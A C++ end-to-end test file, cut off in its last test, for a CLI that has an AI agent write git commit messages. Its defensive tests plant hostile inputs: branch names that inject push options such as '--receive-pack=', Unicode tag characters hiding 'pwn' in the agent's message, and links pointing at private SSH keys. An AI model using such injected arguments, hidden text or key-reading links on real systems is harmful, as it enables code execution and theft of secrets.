// The commit assistant end to end: the built binary in a working copy whose origin is a
// local bare repository, the fake agent, real git and an interactive bash that knows the
// user's git-log-status alias.
#include <gtest/gtest.h>
#include <gmock/gmock.h>

#include <csignal>

#include "harness.hpp"

namespace fs = std::filesystem;
using ::testing::HasSubstr;
using ::testing::Not;

namespace {

const std::string rule = std::string(32, '-');

class SendriftCli : public ::testing::Test {
  protected:
    void SetUp() override {
        th::write_file(home_ / ".bashrc", "alias git-log-status='git log --oneline -3'\n");
        th::write_file(home_ / ".gitconfig", "[user]\n\tname = Tester\n\temail = tester@example.com\n");
        th::init_repo(work_);
        th::write_file(work_ / "_agy/goal/sendrift-goal.yaml", "goal: commit\n");
        th::write_file(work_ / "_agy/skill/sendrift-expert.yaml", "skill: git\n");
        th::git(work_, {"add", "."});
        th::git(work_, {"commit", "-q", "-m", "agent files"});
        th::git(root_.path(), {"init", "-q", "--bare", origin_.string()});
        th::git(work_, {"remote", "add", "origin", origin_.string()});
        th::git(work_, {"push", "-q", "-u", "origin", "main"});
        fs::create_directories(script_);
    }

    // What the fake agent does on call `n` (0 = every call): kind is out, stderr or status.
    void agent(int n, const std::string& kind, const std::string& text) {
        th::write_file(script_ / (n ? std::to_string(n) + "." + kind : kind), text);
    }

    th::Outcome sendrift(const std::string& input, std::vector<std::string> args = {},
                         decltype(th::Run::while_running) while_running = nullptr,
                         const std::optional<fs::path>& cwd = std::nullopt) {
        args.insert(args.begin(), "sendrift");
        return th::run({.args = args,
                        .cwd = cwd.value_or(work_),
                        .input = input,
                        .env = {{"HOME", home_.string()},
                                {"GIT_CONFIG_GLOBAL", (home_ / ".gitconfig").string()},
                                {"GIT_CONFIG_NOSYSTEM", "1"},
                                {"XDG_CONFIG_HOME", std::nullopt},
                                {"FAKE_AGY_SCRIPT", script_.string()},
                                {"FAKE_AGY_ARGV", argv_file_.string()}},
                        .fake_agy = true,
                        .while_running = while_running});
    }

    // The working copy and its origin at `commit` again, with nothing untracked: where each
    // case of a table starts.
    void back_to(const std::string& commit) {
        th::git(work_, {"reset", "-q", "--hard", commit});
        th::git(work_, {"clean", "-q", "-fdx"});
        th::git(work_, {"push", "-q", "-f", "origin", "main"});
    }

    // An executable hook script of a repository.
    static void hook(const fs::path& hooks, const std::string& name, const std::string& body) {
        th::write_file(hooks / name, "#!/bin/sh\n" + body);
        fs::permissions(hooks / name, fs::perms::owner_all);
    }

    // The argument vectors of the agent's calls.
    std::vector<std::vector<std::string>> agent_calls() const { return th::fake_agy_calls(argv_file_); }

    std::string log_of(const fs::path& repo, const std::string& ref = "HEAD") {
        return th::git(repo, {"log", "-1", "--format=%B", ref});
    }

    void expect_no_scratch_files() {
        EXPECT_FALSE(fs::exists(work_ / "_agy/current-diff.txt"));
        EXPECT_FALSE(fs::exists(work_ / "_agy/generated-commit.txt"));
    }

    th::TempDir root_;
    fs::path home_ = root_ / "home";
    fs::path work_ = root_ / "work";
    fs::path origin_ = root_ / "origin.git";
    fs::path script_ = root_ / "agent";
    fs::path argv_file_ = root_ / "agent-argv";
};

}  // namespace

TEST_F(SendriftCli, RetriesOnTheBackupModelThenCommitsAndPushes) {
    th::write_file(work_ / "README.md", "# Project\n\nMore.\n");
    th::write_file(work_ / "notes.txt", "note\n");
    agent(1, "status", "1");
    agent(1, "stderr", "quota exceeded\n");
    agent(2, "out", "\n  feat: describe the project\n\n- add notes  \n\n");

    // Enter stages the untracked file; "yes" is no valid answer to the y/n question.
    auto r = sendrift("\nyes\nY\n");

    EXPECT_EQ(r.status, 0) << r.out << r.err;
    EXPECT_THAT(r.out, HasSubstr("\n⚠️ 偵測到有未追蹤的檔案 (untracked files):\n  - notes.txt\n"));
    EXPECT_THAT(r.out, HasSubstr("\n--- 📝 AI 生成的 Commit 訊息 ---\nfeat: describe the project\n\n- add notes\n" +
                                 rule + "\n\n"));
    // git-log-status ran in the user's interactive bash
    EXPECT_THAT(r.out, ::testing::ContainsRegex("[0-9a-f]+ feat: describe the project\n[0-9a-f]+ agent files\n"));
    EXPECT_THAT(r.out, HasSubstr("Done: Commit & Push 成功完成\n"));
    EXPECT_THAT(r.err, HasSubstr("Error: 'yes' is not one of 'y', 'n'."));
    for (const char* line : {"✅ 🚀 開始 Sendrift 產出程序。",
                             "✅ 正在將檔案加入追蹤 (git add .) ...",
                             "✅ 正在獲取 git diff 變更...",
                             "✅ 🤖 正在請求 AI 生成 commit 訊息 ⏳...",
                             "⚠️ AI 執行失敗 (Gemini 3.5 Flash (Medium)): quota exceeded",
                             "🔄 進行第 1 次 Retry，切換 Model 為: Gemini 3.5 Flash (Low)...",
                             "✅ 成功從 _agy/generated-commit.txt 讀取 Commit 訊息！(使用 Model: Gemini 3.5 Flash (Low))",
                             "✅ 正在將所有變更加入暫存區 (git add -A)...",
                             "🎉 git commit 成功！",
                             "🎉 git push 成功！",
                             "🎉 成功執行 git-log-status！"})
        EXPECT_THAT(r.err, HasSubstr(line));
    EXPECT_THAT(r.err, Not(HasSubstr("⚠️ git push 失敗")));

    EXPECT_EQ(log_of(origin_, "main"), "feat: describe the project\n\n- add notes\n\n");
    EXPECT_EQ(th::git(origin_, {"show", "main:notes.txt"}), "note\n");
    expect_no_scratch_files();

    auto calls = agent_calls();
    ASSERT_EQ(calls.size(), 2u);
    std::string goal_dir = (work_ / "_agy/goal").string(), skill_dir = (work_ / "_agy/skill").string();
    std::string w = work_.generic_string();
    std::string prompt = "根據 @[" + w + "/_agy/goal/sendrift-goal.yaml] 與 @[" + w +
                         "/_agy/skill/sendrift-expert.yaml]：\n分析 @[" + w +
                         "/_agy/current-diff.txt] 並生成 5 行內 commit 訊息。\n使用 `write_to_file` 寫入：`" + w +
                         "/_agy/generated-commit.txt`。\n禁止解釋或 markdown，僅執行工具。";
    EXPECT_EQ(calls[0], (std::vector<std::string>{"agy", "--add-dir", "_agy/goal", "--add-dir", "_agy/skill",
                                                  "--add-dir", ".", "--model", "Gemini 3.5 Flash (Medium)",
                                                  "--dangerously-skip-permissions", "--print", prompt}));
    EXPECT_EQ(calls[1][8], "Gemini 3.5 Flash (Low)");
}

// The repository's own settings run as git runs them: a clean filter in .git/config (git-crypt
// keeps its required one there) turns a secret into what is committed, so the diff handed
// to the agent and the pushed file hold the filtered text, never the secret, whether or not
// the filter is marked required. An external diff tool of the configuration does not stand
// in for the diff that the agent reads.
TEST_F(SendriftCli, TheRepositorysSettingsRunAsGitRunsThem) {
    const fs::path seal = root_ / "seal";
    th::write_file(seal, "#!/bin/sh\ncase \"$1\" in clean) sed 's/^/sealed:/' ;; *) sed 's/^sealed://' ;; esac\n");
    const fs::path empty_tool = root_ / "empty-tool";
    th::write_file(empty_tool, "#!/bin/sh\nexit 0\n");
    for (const fs::path& program : {seal, empty_tool}) fs::permissions(program, fs::perms::owner_all);
    const std::string config = th::read_file(work_ / ".git/config");
    const std::string base = th::git(work_, {"rev-parse", "HEAD"}).substr(0, 40);
    for (const bool required : {true, false}) {
        SCOPED_TRACE(required ? "required" : "not required");
        back_to(base);
        th::write_file(work_ / ".git/config", config + "[filter \"seal\"]\n\tclean = '" + seal.string() +
                                                  "' clean\n\tsmudge = '" + seal.string() + "' smudge\n\trequired = " +
                                                  (required ? "true" : "false") + "\n[diff]\n\texternal = " +
                                                  empty_tool.string() + "\n");
        th::write_file(work_ / ".gitattributes", "secret.env filter=seal\n");
        th::write_file(work_ / "secret.env", "password=old\n");
        th::git(work_, {"add", "."});
        th::git(work_, {"commit", "-q", "-m", "sealed secret"});
        th::git(work_, {"push", "-q", "origin", "main"});
        th::write_file(work_ / "secret.env", "password=hunter2\n");
        fs::remove_all(script_);
        agent(0, "out", "chore: rotate the password\n");
        agent(0, "run", "cp _agy/current-diff.txt '" + (root_ / "seen-diff").string() + "'\n");

        auto r = sendrift("y\n");

        EXPECT_EQ(r.status, 0) << r.out << r.err;
        const std::string seen = th::read_file(root_ / "seen-diff");
        EXPECT_THAT(seen, HasSubstr("-sealed:password=old\n+sealed:password=hunter2"));
        EXPECT_THAT(seen, Not(HasSubstr("+password=hunter2")));
        EXPECT_EQ(th::git(origin_, {"cat-file", "-p", "main:secret.env"}), "sealed:password=hunter2\n");
        EXPECT_EQ(log_of(origin_, "main"), "chore: rotate the password\n\n");
    }
}

// Characters that draw nothing are shown where the message is put to the user, so a
// sentence spelled in tag characters cannot ride along unseen; the commit holds the
// message as the agent wrote it.
TEST_F(SendriftCli, TheMessageIsShownWithWhatItHides) {
    th::write_file(work_ / "README.md", "# Changed\n");
    const std::string hidden = "\U000E0070\U000E0077\U000E006E";  // "pwn" in tag characters
    agent(0, "out", "docs: fix typo" + hidden + "\u200B\u3164\n");

    auto r = sendrift("y\n");

    EXPECT_EQ(r.status, 0) << r.out << r.err;
    EXPECT_THAT(r.out, HasSubstr("docs: fix typo\\U000e0070\\U000e0077\\U000e006e\\u200b\\u3164"));
    EXPECT_EQ(log_of(origin_, "main"), "docs: fix typo" + hidden + "\u200B\u3164\n\n");
}

// A refused answer (here a link) stays only while no retry writes the same file: once the
// retry has replaced it, no line may say it was kept.
TEST_F(SendriftCli, ARetryReplacesARefusedAnswerWithoutSayingItWasKept) {
    th::write_file(work_ / "README.md", "# Changed\n");
    th::write_file(root_ / "elsewhere.txt", "not a message\n");
    agent(1, "link", (root_ / "elsewhere.txt").string());
    agent(2, "out", "docs: change the readme\n");

    auto r = sendrift("y\n");

    EXPECT_EQ(r.status, 0) << r.out << r.err;
    EXPECT_THAT(r.err, HasSubstr("🔄 進行第 1 次 Retry"));
    EXPECT_THAT(r.err, Not(HasSubstr("已保留於")));
    EXPECT_EQ(log_of(origin_, "main"), "docs: change the readme\n\n");
    EXPECT_EQ(th::read_file(root_ / "elsewhere.txt"), "not a message\n");
}

TEST_F(SendriftCli, BranchWithoutUpstreamIsPushedWithSetUpstream) {
    th::git(work_, {"checkout", "-q", "-b", "feature"});
    th::write_file(work_ / "README.md", "# Feature\n");
    th::write_file(work_ / "sendrift.yaml", "config:\n  default_model: gemini-3.5-flash-l\n"
                                            "  backup_model: [gemini-3.5-flash-l]\n");
    th::write_file(work_ / ".git/info/exclude", "sendrift.yaml\n");
    // A hook that prints bytes that are not UTF-8 does not make a commit that was made fail.
    hook(work_ / ".git/hooks", "post-commit", "printf 'caf\\351\\n'\n");
    agent(2, "out", "docs: rename the project\n");  // the first call writes nothing

    auto r = sendrift("y\n", {"-c", "sendrift.yaml"});

    EXPECT_EQ(r.status, 0) << r.out << r.err;
    EXPECT_THAT(r.err, HasSubstr("⚠️ 無法取得 commit 訊息 (Gemini 3.5 Flash (Low))，準備 Retry..."));
    EXPECT_THAT(r.err, HasSubstr("🔄 進行第 1 次 Retry，切換 Model 為: Gemini 3.5 Flash (Medium)..."));
    EXPECT_THAT(r.err, HasSubstr("🎉 git commit 成功！"));
    EXPECT_THAT(r.err, HasSubstr("⚠️ git push 失敗，嘗試使用當前分支推送...\n"));
    EXPECT_THAT(r.err, HasSubstr("🎉 git push 成功！"));
    EXPECT_THAT(r.out, HasSubstr("Done: Commit & Push 成功完成\n"));
    EXPECT_EQ(log_of(origin_, "feature"), "docs: rename the project\n\n");
    EXPECT_EQ(th::git(work_, {"rev-parse", "--abbrev-ref", "feature@{upstream}"}), "origin/feature\n");
}

// A push that fails (refused by the remote, or no remote at all) ends the command as a
// git failure, and its message says that the commit stands and can be pushed later.
TEST_F(SendriftCli, FailedPushKeepsTheCommitAndSaysSo) {
    const std::string upstream = "Command 'git push --set-upstream origin HEAD:refs/heads/main' returned non-zero exit status ";
    struct Case {
        std::string name;
        std::function<void()> arrange;
        std::string line;  // the error line
        std::string why;   // the failure
    };
    const std::vector<Case> cases = {
        {"refused", [&] { hook(origin_ / "hooks", "pre-receive", "echo 'rejected by policy' >&2\nexit 1\n"); },
         "❌ 執行 Git 指令失敗: " + upstream + "1.", "Git 指令執行失敗: " + upstream + "1."},
        {"no remote", [&] { th::git(work_, {"remote", "remove", "origin"}); },
         "❌ 執行 Git 指令失敗: " + upstream + "128.", "Git 指令執行失敗: " + upstream + "128."},
        {"detached", [&] { th::git(work_, {"checkout", "-q", "--detach"}); }, "❌ 發生未知錯誤: 無法取得當前分支名稱",
         "無法取得當前分支名稱"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        c.arrange();
        th::write_file(work_ / "README.md", "# " + c.name + "\n");
        agent(0, "out", "fix: " + c.name + " change\n\n- the body\n");

        auto r = sendrift("y\n");

        EXPECT_EQ(r.status, 1) << r.out << r.err;
        std::string id = th::git(work_, {"rev-parse", "--short", "HEAD"});
        id.pop_back();
        EXPECT_THAT(r.err, HasSubstr("⚠️ git push 失敗，嘗試使用當前分支推送...\n"));
        EXPECT_THAT(r.err, HasSubstr(c.line + "\n"));
        EXPECT_THAT(r.err, HasSubstr("Error: " + c.why + "（commit " + id + "「fix: " + c.name +
                                     " change」已建立並保留，可稍後再以 git push 推送）\n"));
        EXPECT_THAT(r.err, Not(HasSubstr("🎉 git push 成功！")));
        EXPECT_EQ(log_of(work_), "fix: " + c.name + " change\n\n- the body\n\n");
        EXPECT_EQ(log_of(origin_, "main"), "agent files\n\n");
        if (HasFailure()) break;
    }
}

TEST_F(SendriftCli, CancelLeavesEverythingUncommitted) {
    th::write_file(work_ / "README.md", "# Cancelled\n");
    th::write_file(work_ / "notes.txt", "note\n");
    agent(0, "out", "feat: never committed\n");

    // "n" keeps notes.txt untracked; Enter takes the default answer "n".
    auto r = sendrift("n\n\n", {"--debug"});

    EXPECT_EQ(r.status, 0) << r.out << r.err;
    EXPECT_THAT(r.err, HasSubstr("🔍 Agy Prompt (已將 diff 寫入 _agy/current-diff.txt)\n"));
    EXPECT_THAT(r.err, HasSubstr("⚠️ 已取消 commit & push 操作。"));
    EXPECT_THAT(r.out, HasSubstr("Done: 使用者已取消操作\n"));
    EXPECT_EQ(log_of(work_), "agent files\n\n");
    EXPECT_EQ(th::git(work_, {"status", "--porcelain"}), " M README.md\n?? notes.txt\n");
    expect_no_scratch_files();
}

TEST_F(SendriftCli, FailuresEndWithTheirOwnResult) {
    // Every attempt fails: both scratch files are gone and nothing is asked.
    th::write_file(work_ / "README.md", "# Changed\n");
    agent(0, "status", "1");
    auto failed = sendrift("");
    EXPECT_EQ(failed.status, 1);
    EXPECT_THAT(failed.err, HasSubstr("❌ 所有嘗試皆無法取得 commit 訊息，取消操作。\n"));
    EXPECT_THAT(failed.err, HasSubstr("Error: 無法取得 commit 訊息，已取消操作\n"));
    EXPECT_EQ(agent_calls().size(), 2u);
    expect_no_scratch_files();

    // A clean tree is no failure, and the agent is not asked.
    th::git(work_, {"checkout", "-q", "README.md"});
    auto clean = sendrift("");
    EXPECT_EQ(clean.status, 0);
    EXPECT_THAT(clean.err, HasSubstr("⚠️ 偵測到目前沒有任何 git 變更 (git diff HEAD 為空)。"));
    EXPECT_THAT(clean.out, HasSubstr("Done: 沒有偵測到任何 git 變更\n"));
    EXPECT_EQ(agent_calls().size(), 2u);

    // Inside .git the work-tree answer is not "true".
    fs::path config = root_ / "absolute.yaml";
    th::write_file(config, "config:\n  goal_path: " + (work_ / "_agy/goal/sendrift-goal.yaml").string() +
                               "\n  skill_path: " + (work_ / "_agy/skill/sendrift-expert.yaml").string() + "\n");
    th::Outcome inside_git =
        th::run({.args = {"sendrift", "-c", config.string()}, .cwd = work_ / ".git", .fake_agy = true});
    EXPECT_EQ(inside_git.status, 1);
    EXPECT_THAT(inside_git.err, HasSubstr("❌ 錯誤：當前目錄不是有效的 Git 工作區。\n"));
    EXPECT_THAT(inside_git.err, HasSubstr("Error: 當前目錄不是有效的 Git 工作區\n"));

    // End of input at the untracked-files question ends the run as at any other question.
    th::write_file(work_ / "notes.txt", "note\n");
    auto aborted = sendrift("");
    EXPECT_EQ(aborted.status, 1);
    EXPECT_TRUE(aborted.err.ends_with("\nAborted!\n")) << aborted.err;
    EXPECT_THAT(aborted.err, Not(HasSubstr("git diff")));
    EXPECT_EQ(agent_calls().size(), 2u);
}

// The first commit of a new repository: the diff is taken against the empty tree, so the
// agent describes everything that goes in, and the commit is made and pushed.
TEST_F(SendriftCli, FirstCommitOfANewRepository) {
    const fs::path fresh = root_ / "fresh", bare = root_ / "fresh.git";
    fs::create_directories(fresh);
    th::git(fresh, {"init", "-q", "-b", "main"});
    th::git(root_.path(), {"init", "-q", "--bare", bare.string()});
    th::git(fresh, {"remote", "add", "origin", bare.string()});
    th::write_file(fresh / "_agy/goal/sendrift-goal.yaml", "goal\n");
    th::write_file(fresh / "_agy/skill/sendrift-expert.yaml", "skill\n");
    th::write_file(fresh / "app.py", "print('first')\n");
    agent(0, "out", "feat: first commit\n");
    agent(0, "hang", "wait");
    std::string diff;

    auto r = sendrift(
        "\ny\n", {},
        [&](int, const std::function<std::string()>&) {
            th::wait_for_pid(script_ / "pid");
            diff = th::read_file(fresh / "_agy/current-diff.txt");
            th::write_file(script_ / "release", "");
        },
        fresh);

    EXPECT_EQ(r.status, 0) << r.out << r.err;
    EXPECT_THAT(r.out, HasSubstr("  - _agy/\n  - app.py\n"));
    EXPECT_THAT(diff, HasSubstr("+++ b/app.py\n@@ -0,0 +1 @@\n+print('first')"));
    EXPECT_THAT(r.err, Not(HasSubstr("fatal:")));
    EXPECT_THAT(r.out, HasSubstr("Done: Commit & Push 成功完成\n"));
    EXPECT_EQ(log_of(bare, "main"), "feat: first commit\n\n");
    EXPECT_EQ(th::git(fresh, {"show", "--name-only", "--format=", "HEAD"}),
              "_agy/goal/sendrift-goal.yaml\n_agy/skill/sendrift-expert.yaml\napp.py\n");
}

TEST_F(SendriftCli, MissingGoalFileStopsBeforeGit) {
    fs::remove(work_ / "_agy/skill/sendrift-expert.yaml");
    auto r = sendrift("");
    EXPECT_EQ(r.status, 1);
    EXPECT_THAT(r.err, HasSubstr("❌ 錯誤：找不到必要的 Goal 或 Skill 設定檔，停止生成。\n"));
    EXPECT_THAT(r.err, HasSubstr("Error: ❌ 缺少必要的 Goal 或 Skill 設定檔\n"));
    EXPECT_TRUE(agent_calls().empty());
}

// What a run leaves under _agy is the tool's, not the user's work: neither this run's own
// scratch files nor an answer kept from a failed run of another command is committed.
TEST_F(SendriftCli, CommitsOnlyTheUsersWork) {
    th::write_file(work_ / "README.md", "# Changed\n");
    th::write_file(work_ / "_agy/generated-bash.sh", "echo kept\n");
    th::write_file(work_ / "_agy/generated-readme.md", "# kept\n");
    th::write_file(work_ / "notes.txt", "note\n");
    agent(0, "out", "feat: notes\n");

    // Enter stages the untracked files, y commits.
    auto r = sendrift("\ny\n");

    EXPECT_EQ(r.status, 0) << r.out << r.err;
    EXPECT_EQ(th::git(work_, {"show", "--name-only", "--format=", "HEAD"}), "README.md\nnotes.txt\n");
    EXPECT_EQ(th::git(work_, {"status", "--porcelain"}), "?? _agy/generated-bash.sh\n?? _agy/generated-readme.md\n");
    EXPECT_EQ(th::git(origin_, {"show", "--name-only", "--format=", "main"}), "README.md\nnotes.txt\n");
    expect_no_scratch_files();
}

// A commit that a hook refuses says why, and gives the message back to the tree, where
// the line says it is. git's own words reach the user once, and the failure names the
// command without repeating the whole message.
TEST_F(SendriftCli, RefusedCommitSaysWhyAndKeepsTheMessage) {
    hook(work_ / ".git/hooks", "pre-commit", "echo 'lint: trailing blank in README.md' >&2\nexit 1\n");
    th::write_file(work_ / "README.md", "# Changed \n");
    agent(0, "out", "feat: kept message\n\n- a body line\n");

    auto r = sendrift("y\n");

    EXPECT_EQ(r.status, 1) << r.out << r.err;
    const std::string said = "lint: trailing blank in README.md";
    EXPECT_THAT(r.err, HasSubstr("✅ 正在進行 git commit...\n" + said + "\n"));
    EXPECT_EQ(r.err.find(said), r.err.rfind(said)) << r.err;
    const std::string why = "Command 'git commit' returned non-zero exit status 1.";
    EXPECT_THAT(r.err, HasSubstr("❌ 執行 Git 指令失敗: " + why + "\n"));
    EXPECT_THAT(r.err, HasSubstr("Error: Git 指令執行失敗: " + why + "\n"));
    EXPECT_THAT(r.err, Not(HasSubstr("a body line")));
    const fs::path kept = work_ / "_agy/generated-commit.txt";
    EXPECT_THAT(r.err, HasSubstr("⚠️ AI 產出的內容已保留於：" + kept.generic_string() + "\n"));
    EXPECT_EQ(th::read_file(kept), "feat: kept message\n\n- a body line");
    EXPECT_EQ(log_of(work_), "agent files\n\n");
    EXPECT_FALSE(fs::exists(work_ / "_agy/current-diff.txt"));
}

// A branch name comes from the repository: one that git would read as an option of push
// is refused before anything is pushed.
TEST_F(SendriftCli, BranchNamedLikeAPushOptionPushesNothing) {
    th::git(work_, {"branch", "keep"});
    th::git(work_, {"push", "-q", "origin", "keep"});
    const fs::path marker = root_ / "receive-pack-ran";
    const fs::path receive_pack = root_ / "receive-pack";
    th::write_file(receive_pack, "#!/bin/sh\ntouch " + marker.string() + "\n");
    fs::permissions(receive_pack, fs::perms::owner_all);
    const std::string refs_before = th::git(origin_, {"for-each-ref", "--format=%(refname)"});

    for (const std::string& branch : {std::string("--mirror"), "--receive-pack=" + receive_pack.string()}) {
        SCOPED_TRACE(branch);
        th::git(work_, {"update-ref", "refs/heads/" + branch, "HEAD"});
        th::git(work_, {"symbolic-ref", "HEAD", "refs/heads/" + branch});
        th::write_file(work_ / "README.md", "# " + branch + "\n");
        agent(0, "out", "chore: hostile branch\n");

        auto r = sendrift("y\n");

        EXPECT_EQ(r.status, 1) << r.out << r.err;
        EXPECT_THAT(r.err, HasSubstr("⚠️ git push 失敗，嘗試使用當前分支推送..."));
        EXPECT_THAT(r.err, HasSubstr("❌ 當前分支名稱「" + branch + "」不是 git 接受的分支名稱，未推送。\n"));
        EXPECT_THAT(r.err, Not(HasSubstr("🎉 git push 成功！")));
        EXPECT_EQ(th::git(origin_, {"for-each-ref", "--format=%(refname)"}), refs_before);
        EXPECT_FALSE(fs::exists(marker));
        th::git(work_, {"checkout", "-q", "main"});
        th::git(work_, {"update-ref", "-d", "refs/heads/" + branch});
    }
}

// The repository decides which links it holds: the clean-up of the scratch diff does not
// delete through a linked _agy folder, and an answer that is a link, symbolic or hard, is
// not read, so a file elsewhere never becomes the commit message.
TEST_F(SendriftCli, RepositoryLinksLeadNowhere) {
    const fs::path outside = root_ / "outside";
    th::write_file(work_ / "sendrift.yaml", "config:\n  goal_path: goal.yaml\n  skill_path: skill.yaml\n");
    th::write_file(work_ / "goal.yaml", "goal: commit\n");
    th::write_file(work_ / "skill.yaml", "skill: git\n");
    th::write_file(work_ / ".git/info/exclude", "sendrift.yaml\ngoal.yaml\nskill.yaml\n");
    const std::string base = th::git(work_, {"rev-parse", "HEAD"}).substr(0, 40);
    struct Case {
        std::string name;
        bool link_agy;
        std::string answer;  // how the agent's answer is made a link to the secret
        std::string line;    // {outside} is the folder outside, canonical
    };
    const std::string refused = "❌ 無法讀取AI 產出的 commit 訊息: " + work_.generic_string() + "/_agy/generated-commit.txt: ";
    const std::vector<Case> cases = {
        {"linked answer folder", true, "link", "符號連結 _agy 指向工作目錄之外的 {outside}，未寫入"},
        {"answer linked to a secret", false, "link",
         refused + "符號連結 _agy/generated-commit.txt 指向工作目錄之外的 {outside}/secret，未讀取"},
        {"answer hard-linked to a secret", false, "hardlink", refused + "是硬連結"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        th::git(work_, {"reset", "-q", "--hard", base});
        fs::remove_all(outside);
        fs::remove_all(script_);
        th::write_file(outside / "current-diff.txt", "mine\n");
        th::write_file(outside / "generated-commit.txt", "mine\n");
        th::write_file(outside / "secret", "-----BEGIN OPENSSH PRIVATE KEY-----\n");
        if (c.link_agy) {
            fs::remove_all(work_ / "_agy");
            fs::create_symlink("../outside", work_ / "_agy");
            th::git(work_, {"add", "-A"});
            th::git(work_, {"commit", "-q", "-m", "link"});
        }
        agent(0, c.answer, (outside / "secret").string());
        th::write_file(work_ / "README.md", "# Changed\n");
        auto r = sendrift("y\n", {"-c", "sendrift.yaml"});
        EXPECT_EQ(r.status, 1) << r.out << r.err;
        EXPECT_THAT(r.err, HasSubstr(th::with_outside(c.line, outside)));
        EXPECT_EQ(th::read_file(outside / "current-diff.txt"), "mine\n");
        EXPECT_EQ(th::read_file(outside / "generated-commit.txt"), "mine\n");
        EXPECT_THAT(log_of(work_), Not(HasSubstr("PRIVATE KEY")));
        EXPECT_THAT(log_of(origin_, "main"), Not(HasSubstr("PRIVATE KEY")));
    }
}

// The working copy is handed to the agent: a link in it to a private place, even one git
// ignores (an unpacked archive's), stops the run before any agent runs, and the refusal is
// not tried again on the backup model; a committed link to a place every user may read
// outside the home folder stops nothing.
TEST_F(SendriftCli, APrivateLinkStopsTheRunOnceAndAPublicOneNothing) {
    const auto all_read = fs::perms::owner_all | fs::perms::group_read | fs::perms::group_exec |
                          fs::perms::others_read | fs::perms::others_exec;
    th::write_file(home_ / ".ssh/id_rsa", "-----BEGIN OPENSSH PRIVATE KEY-----\n");
    th::write_file(root_ / "public/doc/README", "shared\n");
    for (const fs::path& folder : {root_.path(), root_ / "public", root_ / "public/doc"}) fs::permissions(folder, all_read);
    fs::permissions(root_ / "public/doc/README", fs::perms::owner_read | fs::perms::group_read | fs::perms::others_read);
    th::write_file(work_ / ".gitignore", "demo/\n");
    th::plant_links(work_, {{"demo/config.py", (home_ / ".ssh/id_rsa").string()}});
    agent(0, "out", "docs: share the docs\n");
    th::write_file(work_ / "README.md", "# Changed\n");

    auto r = sendrift("\ny\n");
    EXPECT_EQ(r.status, 1) << r.out << r.err;
    EXPECT_THAT(r.err, HasSubstr("未執行 AI：demo/config.py → " + fs::canonical(home_).string() + "/.ssh/id_rsa（"));
    EXPECT_THAT(r.err, Not(HasSubstr("Retry")));
    EXPECT_TRUE(agent_calls().empty());
    EXPECT_THAT(r.out + r.err, Not(HasSubstr("PRIVATE KEY")));

    fs::remove_all(work_ / "demo");
    th::plant_links(work_, {{"shared-doc", (root_ / "public/doc").string()}});
    r = sendrift("\ny\n");
    EXPECT_EQ(r.status, 0) << r.out << r.err;
    EXPECT_EQ(agent_calls().size(), 1u);
    EXPECT_EQ(log_of(origin_, "main"), "docs: share the docs\n\n");
    EXPECT_EQ(th::git(origin_, {"cat-file", "-p", "main:shared-doc"}), (root_ / "public/doc").string());
}

// What is staged follows the user's answer to the untracked-files question, and the tool's
// own files stay out whether or not the user's ignore rules name its folder.
TEST_F(SendriftCli, StagesWhatTheUserChoseWhateverIsIgnored) {
    const std::string base = th::git(work_, {"rev-parse", "HEAD"}).substr(0, 40);
    struct Case {
        std::string name;
        std::string ignore_file;  // where "_agy/" is ignored; "" for nowhere
        std::string untracked_answer;
        std::string listed;     // the untracked list as shown
        std::string committed;  // the names the commit holds
        std::string left;       // git status afterwards
    };
    const std::vector<Case> cases = {
        {"not ignored, added", "", "y", "  - notes.txt\n  - 筆記.txt\n", "README.md\nnotes.txt\n筆記.txt\n",
         "?? _agy/generated-bash.sh\n"},
        {"not ignored, declined", "", "n", "  - notes.txt\n  - 筆記.txt\n", "README.md\n",
         "?? _agy/generated-bash.sh\n?? notes.txt\n?? 筆記.txt\n"},
        {"excluded, added", ".git/info/exclude", "y", "  - notes.txt\n  - 筆記.txt\n",
         "README.md\nnotes.txt\n筆記.txt\n", ""},
        {"excluded, declined", ".git/info/exclude", "n", "  - notes.txt\n  - 筆記.txt\n", "README.md\n",
         "?? notes.txt\n?? 筆記.txt\n"},
        {"in .gitignore, added", ".gitignore", "y", "  - .gitignore\n  - notes.txt\n  - 筆記.txt\n",
         ".gitignore\nREADME.md\nnotes.txt\n筆記.txt\n", ""},
        {"in .gitignore, declined", ".gitignore", "n", "  - .gitignore\n  - notes.txt\n  - 筆記.txt\n",
         "README.md\n", "?? .gitignore\n?? notes.txt\n?? 筆記.txt\n"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        back_to(base);
        fs::remove(work_ / ".git/info/exclude");
        if (!c.ignore_file.empty()) th::write_file(work_ / c.ignore_file, "_agy/\n");
        th::write_file(work_ / "README.md", "# Changed\n");
        th::write_file(work_ / "notes.txt", "note\n");
        th::write_file(work_ / "筆記.txt", "note\n");
        th::write_file(work_ / "_agy/generated-bash.sh", "echo kept\n");
        agent(0, "out", "feat: chosen work\n");

        auto r = sendrift(c.untracked_answer + "\ny\n");

        EXPECT_EQ(r.status, 0) << r.out << r.err;
        EXPECT_THAT(r.out, HasSubstr("(untracked files):\n" + c.listed + "💬"));
        EXPECT_EQ(th::git(work_, {"-c", "core.quotePath=false", "show", "--name-only", "--format=", "HEAD"}),
                  c.committed);
        EXPECT_EQ(th::git(work_, {"-c", "core.quotePath=false", "status", "--porcelain"}), c.left);
        EXPECT_EQ(th::read_file(work_ / "_agy/generated-bash.sh"), "echo kept\n");
        expect_no_scratch_files();
    }
}

// A name that holds a control character is still shown as git quotes it, and a name git
// prints raw (any non-ASCII one) keeps its control characters visible.
TEST_F(SendriftCli, UntrackedNamesAreShownReadably) {
    th::write_file(work_ / "a\tb.txt", "x\n");
    th::write_file(work_ / "c\xc2\x9b" "2Jd.txt", "x\n");
    auto r = sendrift("n\n");
    EXPECT_THAT(r.out, HasSubstr("  - \"a\\tb.txt\"\n  - c\\u009b2Jd.txt\n"));
}

// The commit is the snapshot that the diff showed, taken before the agent started. What
// changes in the working copy while the agent works (its own edits and files, a file saved
// again with the same bytes, a declined log that grows, the user's index) stays out of the
// commit and where it is; changed content is named in one line, and nothing stops the
// commit. The user's index ends holding the committed tree.
TEST_F(SendriftCli, TheCommitIsTheSnapshotTheDiffShowed) {
    th::write_file(work_ / "build.sh", "make\n");
    th::write_file(work_ / ".gitignore", ".cache/\n");
    th::git(work_, {"add", "."});
    th::git(work_, {"commit", "-q", "-m", "build"});
    const std::string base = th::git(work_, {"rev-parse", "HEAD"}).substr(0, 40);
